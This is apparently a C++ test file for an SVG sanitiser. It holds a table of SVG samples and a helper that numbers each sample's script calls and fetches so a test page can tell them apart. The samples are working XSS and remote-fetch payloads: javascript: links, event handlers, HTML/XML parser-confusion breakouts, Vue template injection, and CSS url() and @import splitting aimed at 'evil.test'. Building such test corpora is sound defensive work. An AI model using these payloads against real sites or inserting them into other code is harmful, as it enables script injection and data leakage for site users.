/*
 * Holds a fixed table of SVG documents that try to run a script call or fetch from a sample host
 * once a page shows them, and rewrites one such document so that its effects can be told from
 * those of the others. The table is built once and handed out by reference; the rewriting takes
 * the text of a document and a number and returns a new string, so the table stays as written.
 * Numbering relies on the samples spelling the call and the host the same literal way throughout,
 * and nothing but that spelling ties the two functions together.
 */
#include "script_attacks.h"

namespace norv::test {

// The table is a function-local static, so it is built on the first call, and since C++11 that is
// done once even when several threads arrive together. Building it inside the function also lets
// another file's static initialiser call this without depending on the order in which files are
// initialised.
const std::vector<ScriptAttack>& scriptAttacks()
{
    // The raw strings need the ~ delimiter because the samples themselves contain a closing
    // parenthesis followed by a quote, as in onload="pwned()", which would end a plain raw string
    // early. A new sample must therefore not contain )~" anywhere. Raw text also keeps backslashes
    // for the style sheet parser, so \75 rl( arrives as a CSS escape and not a C++ one. The flags
    // after the text are positional: a sample that sets only the last writes false, false, true.
    // In the abrupt comment samples, XML reads on to the later --> while HTML ends the comment at
    // once and sees an img element.
    static const std::vector<ScriptAttack> attacks = {
        // Live content and links out.
        {"iframe srcdoc in foreignObject",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><foreignObject width="9" height="9"><iframe xmlns="http://www.w3.org/1999/xhtml" srcdoc="&lt;script&gt;pwned()&lt;/script&gt;"/></foreignObject><path d="M0 0h1v1z"/></svg>)~",
         true},
        {"iframe javascript src",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><foreignObject><body xmlns="http://www.w3.org/1999/xhtml"><iframe src="javascript:pwned()"/></body></foreignObject></svg>)~",
         true},
        {"object, embed and form",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><foreignObject><div xmlns="http://www.w3.org/1999/xhtml"><object data="http://evil.test/x"/><embed src="http://evil.test/y"/><form action="javascript:pwned()"><button>go</button></form></div></foreignObject></svg>)~"},
        {"xlink under another prefix",
         R"~(<svg xmlns="http://www.w3.org/2000/svg" xmlns:q="http://www.w3.org/1999/xlink"><a q:href="javascript:pwned()"><path d="M0 0h9v9z"/></a><use q:href="java&#9;script:pwned()"/></svg>)~"},
        {"animated link attributes",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><a href="#ok"><set attributeName="href" to="javascript:pwned()"/><animate attributeName="href" values="javascript:pwned()" dur="1s" fill="freeze"/><path d="M0 0h9v9z"/></a></svg>)~",
         true},
        {"script under an SVG-bound prefix",
         R"~(<svg xmlns="http://www.w3.org/2000/svg" xmlns:s="http://www.w3.org/2000/svg"><s:script>pwned()</s:script><s:path d="M0 0h1v1z" s:onload="pwned()" ONLOAD="pwned()"/></svg>)~"},
        {"XHTML by default namespace",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><g><script xmlns="http://www.w3.org/1999/xhtml">pwned()</script><div xmlns="http://www.w3.org/1999/xhtml"><img src="http://evil.test/a.png"/></div></g></svg>)~",
         true},
        {"remote image, use and paint",
         R"~(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"><image href="http://evil.test/i.png" width="9" height="9"/><image xlink:href="//evil.test/j.png"/><use href="http://evil.test/s.svg#a"/><path d="M0 0h1v1z" fill="url(http://evil.test/p.svg#g)" filter="url('https://evil.test/f.svg#f')"/></svg>)~"},
        {"style sheets that fetch or run",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><style>@import url(http://evil.test/a.css); path{fill:red}</style><style><![CDATA[path{background:url(javascript:pwned())}]]></style><path d="M0 0h1v1z" style="fill:red;background-image:url(http://evil.test/b.png);behavior:url(pwned.htc);cursor:url(evil.test)"/></svg>)~"},
        {"data documents",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><a href="data:text/html,&lt;script&gt;pwned()&lt;/script&gt;"><path d="M0 0h1v1z"/></a><image href="data:image/svg+xml;base64,PHN2Zz5wd25lZDwvc3ZnPg==" width="1" height="1"/><filter id="f"><feImage href="vbscript:pwned"/></filter></svg>)~"},
        // Defaults a doctype declares: an HTML parser ignores the doctype, so only an output
        // that wrote them onto the elements would run them.
        {"attribute defaults in the doctype",
         R"~(<!DOCTYPE svg [<!ATTLIST svg onload CDATA "pwned()"><!ATTLIST path onclick CDATA "pwned()" fill CDATA "url(http://evil.test/p.svg#g)"><!ATTLIST a href CDATA "javascript:pwned()">]><svg xmlns="http://www.w3.org/2000/svg"><a><path d="M0 0h9v9z"/></a></svg>)~"},
        {"processing instruction and doctype",
         R"~(<?xml-stylesheet href="http://evil.test/s.css"?><!DOCTYPE svg [<!ENTITY e "kept">]><svg xmlns="http://www.w3.org/2000/svg"><!-- note --><path d="M0 0h1v1z" class="&e;x"/></svg>)~"},
        {"handlers, fonts and links on the root",
         R"~(<svg xmlns="http://www.w3.org/2000/svg" onload="pwned()" data-x="pwned()" xml:base="http://evil.test/"><font-face><font-face-src><font-face-uri href="http://evil.test/f.svg"/></font-face-src></font-face><handler type="application/ecmascript">pwned()</handler><path d="M0 0h1v1z" tabindex="0" aria-label="javascript:pwned()"/></svg>)~",
         true},
        {"root in another namespace",
         R"~(<html xmlns="http://www.w3.org/1999/xhtml"><script>pwned()</script><svg xmlns="http://www.w3.org/2000/svg"><path d="M0 0h1v1z"/></svg></html>)~"},
        {"paint tokens and text",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><title>javascript:pwned()</title><text x="1" y="1" onclick="pwned()">a<tspan fill="#f00" style="fill:#f00;-moz-binding:url(http://evil.test/x.xml#b)">b</tspan></text><path d="M0 0h1v1z" fill="#f00"/></svg>)~",
         true},
        {"filter primitives that fetch",
         R"~(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"><filter id="f"><feImage xlink:href="http://evil.test/f.png" result="a"/><feTile in="a"/><feFlood flood-color="url(http://evil.test/c)"/><feBlend in="SourceGraphic" in2="url(http://evil.test/b)" mode="multiply"/></filter><path d="M0 0h1v1z" filter="url(#f)"/></svg>)~"},
        {"event handlers on filter primitives and animations",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><filter id="f" onload="pwned()"><feGaussianBlur stdDeviation="1" onbegin="pwned()"/></filter><rect width="9" height="9" filter="url(#f)"><animate attributeName="x" from="0" to="1" dur="1s" onbegin="pwned()" onend="pwned()"/><set attributeName="xlink:href" to="javascript:pwned()"/><animate attributeName="HREF" values="javascript:pwned()"/></rect></svg>)~",
         true},

        // Markup an HTML parser reads otherwise than an XML parser does.
        {"abrupt comment",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><!--><img src="x" onerror="pwned()">--><path d="M0 0h1v1z"/></svg>)~",
         true},
        {"abrupt comment with a dash",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><!---><img src=x onerror=pwned()>--><path d="M0 0h1v1z"/></svg>)~",
         true},
        {"comment before the root",
         R"~(<!--><img src=x onerror=pwned()>--><svg xmlns="http://www.w3.org/2000/svg"><path d="M0 0h1v1z"/></svg>)~",
         true},
        {"comment after the root",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><path d="M0 0h1v1z"/></svg><!--><img src=x onerror=pwned()>-->)~",
         true},
        {"CDATA closing the title",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><title><![CDATA[</title><img src=x onerror=pwned()>]]></title><path d="M0 0h1v1z"/></svg>)~"},
        {"CDATA closing the description",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><desc><![CDATA[</desc></svg><img src=x onerror=pwned()>]]></desc><path d="M0 0h1v1z"/></svg>)~"},
        {"CDATA closing text and style",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><text x="1" y="5"><![CDATA[</text></svg><img src=x onerror=pwned()>]]></text><style><![CDATA[</style></svg><img src=x onerror=pwned()>]]></style></svg>)~"},
        {"processing instruction in the drawing",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><?x ><img src=x onerror=pwned()>?><path d="M0 0h1v1z"/></svg>)~",
         true},
        {"declaration-like text in CDATA",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><title><![CDATA[<?xml ><img src=x onerror=pwned()>?>]]></title><path d="M0 0h1v1z"/></svg>)~",
         true},
        {"declaration-like text in a comment",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><!-- <?xml ><img src=x onerror=pwned()>?> --><path d="M0 0h1v1z"/></svg>)~"},
        {"declaration-like text in attributes",
         R"~(<svg xmlns="http://www.w3.org/2000/svg" aria-label="&lt;?xml &gt;&lt;img src=x onerror=pwned()&gt;?&gt;"><path d="M0 0h1v1z" data-note="&lt;/svg&gt;&lt;img src=x onerror=pwned()&gt;" role="img"/></svg>)~"},
        {"text that looks like markup",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><title>&lt;/title&gt;&lt;img src=x onerror=pwned()&gt;</title><text x="1" y="5">&lt;![CDATA[&lt;img src=x onerror=pwned()&gt;]]&gt; &amp;amp; "quoted" 'single'</text></svg>)~"},
        {"a font that leaves SVG parsing",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><font color="red" face="x" size="3"/><style>path{fill:red}</style><title>&lt;img src=x onerror=pwned()&gt;</title><path d="M0 0h1v1z"/></svg>)~"},
        // Template text: what a template compiler evaluates once the file is compiled as a
        // component. A Vue expression reaches script through any function's constructor.
        {"template expressions in title, desc and text",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><title>{{ $emit.constructor(`pwned()`)() }}</title><desc>{{$emit.constructor(`pwned()`)()}}</desc><text x="1" y="5">{{ $emit.constructor(`pwned()`)() }}</text><path d="M0 0h1v1z"/></svg>)~",
         false, true},
        {"template braces written as references",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><title>&#123;&#123; $emit.constructor(`pwned()`)() &#125;&#125;</title><text x="1" y="5">&#x7b;&#x7B;$emit.constructor(`pwned()`)()&#x7d;&#x7D;</text><path d="M0 0h1v1z"/></svg>)~"},
        {"template braces split by what the outputs drop",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><title>{<!---->{ $emit.constructor(`pwned()`)() }<!---->}</title><desc>{<![CDATA[{]]>$emit.constructor(`pwned()`)()}}</desc><text x="1" y="5">{<?x y?>{ $emit.constructor(`pwned()`)() }}</text><path d="M0 0h1v1z"/></svg>)~"},
        {"names an HTML parser folds",
         R"~(<svg xmlns="http://www.w3.org/2000/svg" viewbox="0 0 1 1" data-Caps="a" data-caps="b" ARIA-LABEL="c"><lineargradient id="g"/><path d="M0 0h1v1z" Fill="red"/></svg>)~"},
        // Fetches split where the outputs join the pieces: a style sheet is the text of all
        // its text children, whatever stood between them.
        {"url( split by a comment in a style sheet",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><style>svg{background-image:ur<!-- -->l(http://evil.test/comment.png)}</style><path d="M0 0h1v1z"/></svg>)~",
         false, false, true},
        {"url( split by a CDATA section in a style sheet",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><style>svg{background-image:ur<![CDATA[l(http://evil.test/cdata.png)]]>}</style><path d="M0 0h1v1z"/></svg>)~",
         false, false, true},
        {"@import split by a processing instruction",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><style>@imp<?x y?>ort "http://evil.test/pi.css";</style><path d="M0 0h1v1z"/></svg>)~",
         false, false, true},
        // (The test page's engine takes no image-set( of strings, so no request is seen
        // from these sources there; browsers since take it.)
        {"image-set( split by a comment",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><style>svg{background-image:image-<!---->set("http://evil.test/set.png" 1x)}</style><path d="M0 0h1v1z"/></svg>)~"},
        {"url( split by an element in a style sheet",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><style>svg{background-image:u<g/>rl(http://evil.test/element.png)}</style><path d="M0 0h1v1z"/></svg>)~",
         false, false, true},
        {"fetches split several ways at once",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><style><![CDATA[@im]]><!--a-->po<?p?>rt<![CDATA[ u]]>r<desc/>l(http://evil.test/many.css);</style><path d="M0 0h1v1z"/></svg>)~",
         false, false, true},
        // Finds of the seeded cutting of fetches (split_fetch_test.cpp), kept as they were.
        {"image-set( cut by two CDATA sections",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><style><![CDATA[svg{background-image:image-s]]><![CDATA[et("http://evil.test/cdata2.png" 1x)}]]></style><path d="M0 0h1v1z"/></svg>)~"},
        {"url( cut twice by an empty element and an instruction",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><style>svg{background-image:u<title/>rl<?p q?>(http://evil.test/cut2.png)}</style><path d="M0 0h1v1z"/></svg>)~",
         false, false, true},
        {"split style sheet under an SVG-bound prefix",
         R"~(<s:svg xmlns:s="http://www.w3.org/2000/svg"><s:style>s\:svg, svg{background-image:url<!---->(http://evil.test/prefix.png)}</s:style><s:path d="M0 0h1v1z"/></s:svg>)~"},
        {"odd prefixes for SVG, XLink and XHTML",
         R"~(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/2000/svg" xmlns:svg="http://www.w3.org/1999/xhtml" xmlns:q="http://www.w3.org/1999/xlink"><svg:style>svg{background-image:url(http://evil.test/odd.png)}</svg:style><xlink:style>svg{background-image:ur<!---->l(http://evil.test/odd2.png)}</xlink:style><use xlink:href="http://evil.test/x.svg#a" q:href="//evil.test/y.svg#b"/><xlink:a q:href="javascript:pwned()"><path d="M0 0h1v1z"/></xlink:a></svg>)~"},
        {"fetches written with escapes",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><style>svg{background-image:u&#x72;l(http://evil.test/entity.png)} path{fill:\75 rl(http://evil.test/css.svg#p)} @\69mport "http://evil.test/esc.css"; g{background:ur<!---->\6c(http://evil.test/both.png)}</style><path d="M0 0h1v1z" style="background-image:u&#114;l(http://evil.test/attr.png);fill:\000075rl(http://evil.test/a.svg#p)"/></svg>)~",
         false, false, true},
        // Custom properties carry their value to wherever a var() names them.
        {"custom properties carrying fetches",
         R"~(<svg xmlns="http://www.w3.org/2000/svg" style="--bg:url(http://evil.test/var.png);background-image:var(--bg)"><style>svg{--im:url(http://evil.test/sheet-var.png)} svg{--sp:ur<!---->l(http://evil.test/split-var.png);background-image:var(--sp)}</style><path d="M0 0h1v1z" style="--x:image-set(&quot;http://evil.test/v.png&quot; 1x);fill:var(--x)"/></svg>)~",
         false, false, true},
        // A namespace given only as a doctype default: the outputs write it themselves.
        {"namespaces given only by the doctype",
         R"~(<!DOCTYPE svg [<!ATTLIST svg xmlns CDATA #FIXED "http://www.w3.org/2000/svg" xmlns:x CDATA #FIXED "http://www.w3.org/1999/xlink"><!ATTLIST g xmlns CDATA #FIXED "http://www.w3.org/1999/xhtml">]><svg onload="pwned()"><style>svg{background-image:ur<!---->l(http://evil.test/doctype.png)}</style><a x:href="javascript:pwned()"><path d="M0 0h9v9z"/></a><g><img src="x" onerror="pwned()"/><script>pwned()</script></g></svg>)~",
         true, false, true},
        // Links a page's URL parser reads otherwise than a check that drops every control
        // character: DEL, a C1 control or a Unicode space before "#" makes the value a path
        // of the page's folder (the page test gives each frame a base on its probe host).
        {"DEL and Unicode spaces before a fragment",
         R"~(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"><defs><path id="x" d="M0 0h1v1z"/><linearGradient id="a"><stop stop-color="red"/></linearGradient><filter id="f"><feFlood/></filter></defs><image href="&#x7f;#x" width="1" height="1"/><image xlink:href="&#xa0;#x" width="1" height="1"/><use href="&#x7f;#x"/><use href="&#x85;#x"/><path d="M0 0h1v1z" fill="url(&quot;&#x7f;#a&quot;)" filter="url('&#x3000;#f')"/><style>path{stroke:url("&#x7f;#a")}</style></svg>)~",
         false, false, true},
        // A fragment where a browser fetches rather than names: the page itself is requested.
        {"fragments in places that fetch",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><defs><path id="x" d="M0 0h1v1z"/></defs><image href="#x" width="1" height="1"/><filter id="f"><feImage href="#x"/></filter><style>@font-face{font-family:n;src:url(#x)} svg{background-image:url(#x);cursor:url(#x),auto;list-style-image:url(#x)} svg::after{content:url(#x)}</style><path d="M0 0h1v1z" cursor="url(#x), auto" style="background:url(#x);border-image:url(#x) 1;--p:url(#x)" filter="url(#f)"/></svg>)~",
         false, false, true},
        // An HTML parser keeps the first of names equal but for case.
        {"names equal but for case, the later ones unsafe",
         R"~(<svg xmlns="http://www.w3.org/2000/svg" aria-label="first" ARIA-LABEL="javascript:pwned()" data-x="1" DATA-X="&lt;img src=x onerror=pwned()&gt;" Data-X="2"><path d="M0 0h1v1z"/></svg>)~"},
        // Ids a page without a doctype selects without case.
        {"ids equal but for case",
         R"~(<svg xmlns="http://www.w3.org/2000/svg"><style>#Nav{fill:red} #nav{fill:blue} #NAV{fill:url(#nav-g)}</style><linearGradient id="nav-g"><stop stop-color="green"/></linearGradient><path id="Nav" d="M0 0h1v1z"/><path id="nav" d="M1 0h1v1z"/><path id="NAV" d="M2 0h1v1z"/></svg>)~"},
    };
    // The reference stays valid until static objects are destroyed at exit, so callers can keep it
    // or pointers into it without copying these long strings. The vector is const, so positions do
    // not shift during a run. Inserting a sample in the middle does shift the ones behind it, so a
    // number taken from a position means the same sample only within one build of the table.
    return attacks;
}

// Marks one document with a number in two passes, first the script calls and then the host names.
// Neither replacement contains the other's search text, so the order of the passes does not change
// the result. Give it the text as it stands in the table: a second run would leave the calls alone
// but prefix the hosts again, turning n7 into n7.n7. Only literal spellings are found, so a sample
// may split url( or @import as it likes, but a call or host name that is itself split or written
// with references would stay unnumbered.
std::string withPageProbe(const std::string& svg, int index)
{
    // The match is exact and includes the empty parentheses, so pwned.htc and vbscript:pwned keep
    // their text and carry no number. A call between escaped tags, as in the srcdoc sample, is
    // still found because only the angle brackets there are written as references. Base64 data has
    // no parentheses in its alphabet, so nothing inside it can match.
    const std::string call = "pwned()";
    // The call goes through top, the outermost window, so that a document shown in a frame reaches
    // a function defined on the page around it. That page must define pwned with one argument, and
    // the frame must be allowed to reach into it, which browsers grant only within the same
    // origin. The probe has no spaces or quotes, so it also fits the unquoted attributes:
    // onerror=pwned() becomes onerror=top.pwned(7) and stays one value. The closing parenthesis
    // keeps 1 and 11 apart.
    const std::string probe = "top.pwned(" + std::to_string(index) + ")";
    // Both passes edit this copy in place, so the caller's string, which may be an entry of the
    // shared table, is left untouched.
    std::string out = svg;
    // Each search resumes behind the text just inserted, because the replacement is longer than
    // what it replaced. For index 7 the 7 characters of the call become the 12 of top.pwned(7), so
    // a match at 40 continues at 52. A document without the call ends the loop on its first test.
    for (std::size_t at = out.find(call); at != std::string::npos; at = out.find(call, at + probe.size()))
        out.replace(at, call.size(), probe);
    const std::string host = "evil.test";
    // The number goes into the host name, not the path, so paths such as /a.css stay as written
    // and still tell apart several fetches of one document. The leading letter and the dot keep
    // the names distinct: 1 gives n1 and 11 gives n11, and neither full name contains the other.
    const std::string named = "n" + std::to_string(index) + "." + host;
    // Here the skip past the replacement is what makes the loop end, since the new name contains
    // the old one. With index 7 the name found at 20 becomes 12 characters long with the old 9 at
    // 23; resuming at 20 or 21 would find it there and prefix it again without end, while resuming
    // at 32 goes on to the next mention.
    for (std::size_t at = out.find(host); at != std::string::npos; at = out.find(host, at + named.size()))
        out.replace(at, host.size(), named);
    // A document with neither the call nor the host comes back unchanged, as the samples about ids
    // equal but for case and about fragments do. Requests from such a sample carry no number
    // through this function, so telling them apart depends on the base address its frame is given.
    return out;
}

} // namespace norv::test
